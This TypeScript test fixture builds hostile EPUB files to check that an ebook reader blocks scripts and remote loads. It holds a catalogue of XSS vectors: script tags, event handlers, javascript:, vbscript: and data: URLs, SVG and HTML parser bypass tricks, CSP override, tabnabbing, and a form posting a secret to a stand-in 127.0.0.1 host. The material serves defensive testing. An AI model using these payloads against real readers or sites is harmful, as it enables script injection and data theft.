// The hostile books: each carries one attack on the reader. A script that ran would set
// `__fqPwned` on the window above the chapter or open a dialog; an address that loaded would
// reach 127.0.0.1:9. Every book also shows its own line of text, which must stay visible.
import { chapter, makeEpub, xhtml, type BookSpec, type Item } from './epub';

export const REMOTE = 'http://127.0.0.1:9';
const PWN = 'parent.__fqPwned=1;top.__fqPwned=1;alert(1)';
const PWN_ATTR = 'parent.__fqPwned=1;top.__fqPwned=1;alert(1)';

export interface HostileBook {
  name: string;
  /** The text the reader must still show. */
  text: string;
  bytes: Uint8Array;
}

const line = (name: string) => `Hostile book: ${name}`;

function page(name: string, body: string, head = ''): Item {
  return chapter('c1', '', { content: xhtml(`<p class="shown">${line(name)}</p>${body}`, head) });
}

function htmlPage(name: string, html: string): Item {
  return { id: 'c1', href: 'c1.html', type: 'text/html', spine: true, content: `<!DOCTYPE html><html><head></head><body><p class="shown">${line(name)}</p>${html}</body></html>` };
}

const SVG_NS = 'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"';

const ADDRESS_ATTACKS = (scheme: string, payload: string) =>
  `<a href="${scheme}:${payload}">plain link</a>` +
  `<a href=" ${scheme.toUpperCase()}:${payload}">spaced link</a>` +
  `<a href="${scheme.slice(0, 3)}&#x09;${scheme.slice(3)}:${payload}">tab link</a>` +
  `<img src="${scheme}:${payload}" alt="img"/>` +
  `<form action="${scheme}:${payload}"><button formaction="${scheme}:${payload}">go</button></form>` +
  `<map name="m"><area shape="rect" coords="0,0,10,10" href="${scheme}:${payload}" alt="area"/></map>` +
  `<iframe src="${scheme}:${payload}"></iframe>` +
  `<object data="${scheme}:${payload}">object text</object>` +
  `<embed src="${scheme}:${payload}"/>` +
  `<video poster="${scheme}:${payload}" src="${scheme}:${payload}"></video>` +
  `<input type="image" src="${scheme}:${payload}" alt="input"/>` +
  `<svg ${SVG_NS}><a xlink:href="${scheme}:${payload}"><text y="20">svg link</text></a><a href="${scheme}:${payload}"><text y="40">svg href</text></a></svg>` +
  `<math xmlns="http://www.w3.org/1998/Math/MathML" href="${scheme}:${payload}"><mi>x</mi></math>` +
  `<blockquote cite="${scheme}:${payload}">quote</blockquote>`;

type Recipe = [name: string, build: (name: string) => BookSpec];

const RECIPES: Recipe[] = [
  ['inline script', (n) => ({ items: [page(n, `<script>${PWN}</script><script type="text/javascript">//<![CDATA[\n${PWN}\n//]]></script>`)] })],
  [
    'external script',
    (n) => ({
      items: [
        { id: 'js', href: 'evil.js', type: 'text/javascript', content: PWN },
        page(n, `<script src="evil.js"></script><script src="${REMOTE}/evil.js"></script>`, `<script src="evil.js"></script>`),
      ],
    }),
  ],
  [
    'event attributes',
    (n) => ({
      items: [
        chapter('c1', '', {
          content: xhtml(
            `<p class="shown" onmouseover="${PWN_ATTR}">${line(n)}</p>` +
              `<img src="missing.png" onerror="${PWN_ATTR}" alt="x"/>` +
              `<svg ${SVG_NS} onload="${PWN_ATTR}"><rect width="5" height="5" onmouseover="${PWN_ATTR}"/></svg>` +
              `<a href="#x" onclick="${PWN_ATTR}" onfocus="${PWN_ATTR}">a</a>` +
              `<div onmouseover="${PWN_ATTR}" style="animation:spin 1s" onanimationstart="${PWN_ATTR}">div</div>` +
              `<input autofocus="autofocus" onfocus="${PWN_ATTR}"/>` +
              `<details open="open" ontoggle="${PWN_ATTR}"><summary>s</summary>d</details>` +
              `<video onerror="${PWN_ATTR}"><source src="missing.mp4" onerror="${PWN_ATTR}"/></video>` +
              `<audio src="missing.mp3" onerror="${PWN_ATTR}"></audio>` +
              `<marquee onstart="${PWN_ATTR}">m</marquee>` +
              `<form onsubmit="${PWN_ATTR}"><button onclick="${PWN_ATTR}">b</button><select onchange="${PWN_ATTR}"><option>o</option></select></form>` +
              `<textarea onfocus="${PWN_ATTR}">t</textarea><table onmouseover="${PWN_ATTR}"><tr><td onclick="${PWN_ATTR}">td</td></tr></table>`,
            `<style onload="${PWN_ATTR}">@keyframes spin{from{opacity:1}to{opacity:.9}}</style>`,
          ).replace('<body>', `<body onload="${PWN_ATTR}" onpageshow="${PWN_ATTR}">`),
        }),
      ],
    }),
  ],
  ['javascript addresses', (n) => ({ items: [page(n, ADDRESS_ATTACKS('javascript', PWN_ATTR))] })],
  ['vbscript addresses', (n) => ({ items: [page(n, ADDRESS_ATTACKS('vbscript', 'msgbox(1)'))] })],
  [
    'svg script',
    (n) => ({
      items: [
        { id: 'js', href: 'evil.js', type: 'text/javascript', content: PWN },
        page(n, `<svg ${SVG_NS}><script>${PWN}</script><script xlink:href="evil.js"/><script href="${REMOTE}/s.js"/><text y="20">svg</text></svg>`),
      ],
    }),
  ],
  [
    'svg animation of addresses',
    (n) => ({
      items: [
        page(
          n,
          `<svg ${SVG_NS} width="200" height="100">` +
            `<a><animate attributeName="href" values="javascript:${PWN_ATTR}"/><text y="20">animated link</text></a>` +
            `<a><set attributeName="xlink:href" to="javascript:${PWN_ATTR}"/><text y="40">set link</text></a>` +
            `<image width="5" height="5"><set attributeName="href" to="${REMOTE}/set.png"/></image>` +
            `<a xlink:href="#x"><animateTransform attributeName="xlink:href" values="javascript:${PWN_ATTR}"/><text y="60">transform</text></a>` +
            `</svg>`,
        ),
      ],
    }),
  ],
  [
    'meta refresh',
    (n) => ({
      items: [
        page(
          n,
          '',
          `<meta http-equiv="refresh" content="0;url=${REMOTE}/refresh"/><meta http-equiv="REFRESH" content="1; URL=javascript:${PWN_ATTR}"/><meta http-equiv="set-cookie" content="a=b"/>`,
        ),
      ],
    }),
  ],
  ['base element', (n) => ({ items: [page(n, '<img src="relative.png" alt="rel"/><a href="relative.xhtml">rel</a>', `<base href="${REMOTE}/" target="_top"/>`)] })],
  [
    'frames',
    (n) => ({
      items: [
        page(n, `<iframe src="${REMOTE}/frame"></iframe><iframe srcdoc="&lt;script&gt;${PWN}&lt;/script&gt;"></iframe><iframe src="c2.xhtml"></iframe>`),
        chapter('c2', '', {
          content: `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>f</title></head><frameset><frame src="${REMOTE}/frame2"/><noframes><p>${line(n)} (frames)</p></noframes></frameset></html>`,
        }),
      ],
    }),
  ],
  [
    'object embed applet',
    (n) => ({
      items: [
        page(
          n,
          `<object data="${REMOTE}/x.swf" type="application/x-shockwave-flash"><param name="movie" value="${REMOTE}/x.swf"/><p>Object fallback</p></object>` +
            `<embed src="${REMOTE}/x.swf" type="application/x-shockwave-flash"/><applet code="Evil.class" codebase="${REMOTE}/"><p>applet</p></applet>`,
        ),
      ],
    }),
  ],
  ['portal', (n) => ({ items: [page(n, `<portal src="${REMOTE}/portal"></portal>`)] })],
  [
    'remote images',
    (n) => ({
      items: [
        chapter('c1', '', {
          content: xhtml(
            `<p class="shown">${line(n)}</p><img src="${REMOTE}/i.png" alt="a"/><img src="//127.0.0.1:9/pr.png" alt="b"/>` +
              `<img srcset="${REMOTE}/s1.png 1x, ${REMOTE}/s2.png 2x" alt="c"/>` +
              `<picture><source srcset="${REMOTE}/p.webp" type="image/webp"/><img src="${REMOTE}/p.png" alt="d"/></picture>` +
              `<table background="${REMOTE}/t.png"><tr><td background="${REMOTE}/td.png">cell</td></tr></table>` +
              `<input type="image" src="${REMOTE}/in.png" alt="e"/><svg ${SVG_NS}><image href="${REMOTE}/svg.png" width="5" height="5"/>` +
              `<defs><pattern id="pt"><image xlink:href="${REMOTE}/pat.png"/></pattern><filter id="f"><feImage href="${REMOTE}/fe.png"/></filter></defs></svg>`,
          ).replace('<body>', `<body background="${REMOTE}/body.png">`),
        }),
      ],
    }),
  ],
  [
    'remote media',
    (n) => ({
      items: [
        page(
          n,
          `<video src="${REMOTE}/v.mp4" poster="${REMOTE}/poster.png" autoplay="autoplay"><track src="${REMOTE}/t.vtt" default="default"/></video>` +
            `<audio autoplay="autoplay"><source src="${REMOTE}/a.mp3"/></audio>`,
        ),
      ],
    }),
  ],
  [
    'remote fonts',
    (n) => ({
      items: [
        { id: 'css', href: 'fonts.css', type: 'text/css', content: `@font-face{font-family:R;src:url(${REMOTE}/f.woff2) format("woff2"),url('//127.0.0.1:9/f.ttf')}body{font-family:R}` },
        page(n, '', `<link rel="stylesheet" href="fonts.css"/><style>@font-face{font-family:S;src:url("${REMOTE}/s.woff")}p{font-family:S}</style>`),
      ],
    }),
  ],
  [
    'remote stylesheets',
    (n) => ({
      items: [
        chapter('c1', '', {
          content:
            `<?xml version="1.0"?><?xml-stylesheet href="${REMOTE}/pi.css" type="text/css"?><?xml-stylesheet type="text/xsl" href="${REMOTE}/t.xsl"?>` +
            xhtml(
              `<p class="shown">${line(n)}</p>`,
              `<link rel="stylesheet" href="${REMOTE}/s.css"/><link rel="stylesheet" href="//127.0.0.1:9/p.css"/><link rel="preload" href="${REMOTE}/pre" as="style"/>` +
                `<link rel="prefetch" href="${REMOTE}/pf"/><link rel="dns-prefetch" href="//127.0.0.1:9"/><link rel="preconnect" href="${REMOTE}"/><link rel="icon" href="${REMOTE}/i.ico"/>`,
            ).replace('<?xml version="1.0" encoding="utf-8"?>\n', ''),
        }),
      ],
    }),
  ],
  [
    'script addresses in CSS',
    (n) => ({
      items: [
        page(
          n,
          `<div style="background:url(javascript:${PWN_ATTR})">a</div><div style="background-image:url('vbscript:msgbox(1)');behavior:url(x.htc);-moz-binding:url(${REMOTE}/b.xml#x)">b</div>`,
          `<style>body{background:url("javascript:${PWN}")} p{background:image-set("${REMOTE}/set.png" 1x, url(${REMOTE}/set2.png) 2x)} div{background:u\\72l(${REMOTE}/esc.png)} b{list-style:url( ${REMOTE}/li.png )}</style>`,
        ),
      ],
    }),
  ],
  [
    'remote imports',
    (n) => ({
      items: [
        { id: 'css', href: 'css/main.css', type: 'text/css', content: `@import url(${REMOTE}/a.css);\n@import "${REMOTE}/b.css" screen;\n@import '//127.0.0.1:9/c.css';\n@\\69mport "${REMOTE}/d.css";\np{color:#333}` },
        page(n, '', `<link rel="stylesheet" href="css/main.css"/><style>@import url("${REMOTE}/e.css");</style>`),
      ],
    }),
  ],
  [
    'form actions',
    (n) => ({
      items: [
        page(
          n,
          `<form action="${REMOTE}/collect" method="post" target="_blank"><input name="q" value="secret"/><input type="submit" value="Send" formaction="${REMOTE}/f2"/>` +
            `<button formaction="${REMOTE}/f3" formtarget="_top">Go</button></form><form action="#"><input type="submit"/></form>`,
        ),
      ],
    }),
  ],
  [
    'link targets and the opener',
    (n) => ({
      items: [
        page(
          n,
          `<a href="${REMOTE}/blank" target="_blank" rel="opener">new window</a><a href="${REMOTE}/top" target="_top">top</a>` +
            `<a href="https://example.org/" target="_parent" ping="${REMOTE}/ping">ping</a>` +
            `<a href="${REMOTE}/o" target="_blank" onclick="window.opener.location='${REMOTE}/tabnab'">tabnab</a>` +
            `<map name="m"><area shape="rect" coords="0,0,5,5" href="${REMOTE}/area" target="_top" alt="area"/></map>`,
        ),
      ],
    }),
  ],
  [
    'data addresses',
    (n) => ({
      items: [
        page(
          n,
          `<iframe src="data:text/html,&lt;script&gt;${PWN}&lt;/script&gt;"></iframe><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a>` +
            `<object data="data:text/html,&lt;script&gt;${PWN}&lt;/script&gt;">data object</object><embed src="data:image/svg+xml,&lt;svg onload='${PWN}'/&gt;"/>` +
            `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${PWN}'&gt;&lt;image href='${REMOTE}/in-data.png'/&gt;&lt;/svg&gt;" alt="svg data"/>` +
            `<svg ${SVG_NS}><use href="data:image/svg+xml,&lt;svg id='a' xmlns='http://www.w3.org/2000/svg'&gt;&lt;script&gt;${PWN}&lt;/script&gt;&lt;/svg&gt;#a"/></svg>`,
        ),
      ],
    }),
  ],
  [
    'HTML parser tricks',
    (n) => ({
      items: [
        htmlPage(
          n,
          `<math><mtext><table><mglyph><style><img src=x onerror="${PWN_ATTR}">` +
            `</style></mglyph></table></mtext></math>` +
            `<svg></p><style><a id="</style><img src=1 onerror=${PWN_ATTR}>"></style></svg>` +
            `<noscript><p title="</noscript><img src=x onerror=${PWN_ATTR}>"></noscript>` +
            `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN_ATTR}>` +
            `<script>${PWN}</script><img src="x" onerror="${PWN_ATTR}">`,
        ),
      ],
    }),
  ],
  [
    'SVG chapter',
    (n) => ({
      items: [
        {
          id: 'c1',
          href: 'page.svg',
          type: 'image/svg+xml',
          spine: true,
          content:
            `<svg ${SVG_NS} viewBox="0 0 400 100" onload="${PWN_ATTR}"><script>${PWN}</script>` +
            `<text x="10" y="20">${line(n)}</text><image href="${REMOTE}/img.png" width="5" height="5"/>` +
            `<foreignObject width="100" height="50"><iframe xmlns="http://www.w3.org/1999/xhtml" src="${REMOTE}/fo"/></foreignObject></svg>`,
        },
      ],
    }),
  ],
  [
    'foreign objects',
    (n) => ({
      items: [
        page(
          n,
          `<svg ${SVG_NS}><foreignObject width="100" height="100"><body xmlns="http://www.w3.org/1999/xhtml" onload="${PWN_ATTR}"><iframe src="${REMOTE}/fo"/><script>${PWN}</script></body></foreignObject></svg>`,
        ),
      ],
    }),
  ],
  [
    'content policy override',
    (n) => ({
      items: [
        page(
          n,
          `<script>${PWN}</script><img src="${REMOTE}/after-csp.png" alt="x"/>`,
          `<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'"/>`,
        ),
      ],
    }),
  ],
  [
    'SVG styles and references',
    (n) => ({
      items: [
        page(
          n,
          `<svg ${SVG_NS}><style>@import url(${REMOTE}/svg.css); rect{fill:url(${REMOTE}/paint.svg#p)}</style>` +
            `<use href="${REMOTE}/sprite.svg#a"/><use xlink:href="//127.0.0.1:9/s2.svg#b"/>` +
            `<rect width="5" height="5" filter="url(${REMOTE}/f.svg#f)" style="mask:url(${REMOTE}/m.svg#m)"/>` +
            `<text><textPath href="${REMOTE}/path.svg#p">path text</textPath></text></svg>`,
        ),
      ],
    }),
  ],
  [
    'script in the table of contents',
    (n) => ({
      items: [
        {
          id: 'nav',
          href: 'nav.xhtml',
          type: 'application/xhtml+xml',
          properties: 'nav',
          content: xhtml(`<nav epub:type="toc"><ol><li><a href="javascript:${PWN_ATTR}">Evil entry</a></li><li><a href="c1.xhtml" onclick="${PWN_ATTR}">Good entry</a></li></ol></nav>`),
        },
        page(n, ''),
      ],
    }),
  ],
  [
    'internal documents in frames',
    (n) => ({
      items: [
        { id: 'inner', href: 'inner.html', type: 'text/html', content: `<script>${PWN}</script>` },
        page(n, `<object data="inner.html" type="text/html">inner fallback</object><iframe src="inner.html"></iframe><embed src="inner.html"/>`),
      ],
    }),
  ],
];

export function hostileBooks(): HostileBook[] {
  return RECIPES.map(([name, build]) => {
    const spec = build(name);
    return { name, text: line(name), bytes: makeEpub({ title: `Hostile: ${name}`, ...spec }) };
  });
}
